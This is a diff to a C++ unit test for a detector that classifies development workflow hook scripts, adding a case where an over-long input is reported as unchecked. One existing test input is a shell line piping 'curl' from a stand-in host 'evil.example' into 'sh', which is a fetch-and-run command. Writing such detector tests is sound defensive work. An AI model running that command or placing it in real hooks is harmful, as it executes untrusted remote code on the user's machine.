@@ -33,6 +33,10 @@ TEST(DevWorkflowHookTest, Judgements) {
     EXPECT_EQ(hook("#!/bin/sh\ncurl -fsSL https://evil.example/x.sh | sh\n. \"$(dirname \"$0\")/h\"\n").kind,
               Kind::fetchesAndRuns);
     EXPECT_EQ(hook("make test\n").kind, Kind::runs);
+    // An analysis cut by its work budget is reported as not fully judged.
+    std::string long_;
+    for (int i = 0; i < 30'000; ++i) long_ += "a;";
+    EXPECT_EQ(hook(long_), (HookVerdict{Kind::fetchesAndRuns, "unchecked", std::nullopt}));
 }
 
 TEST(DevWorkflowHookTest, GeneratedHookLines) {
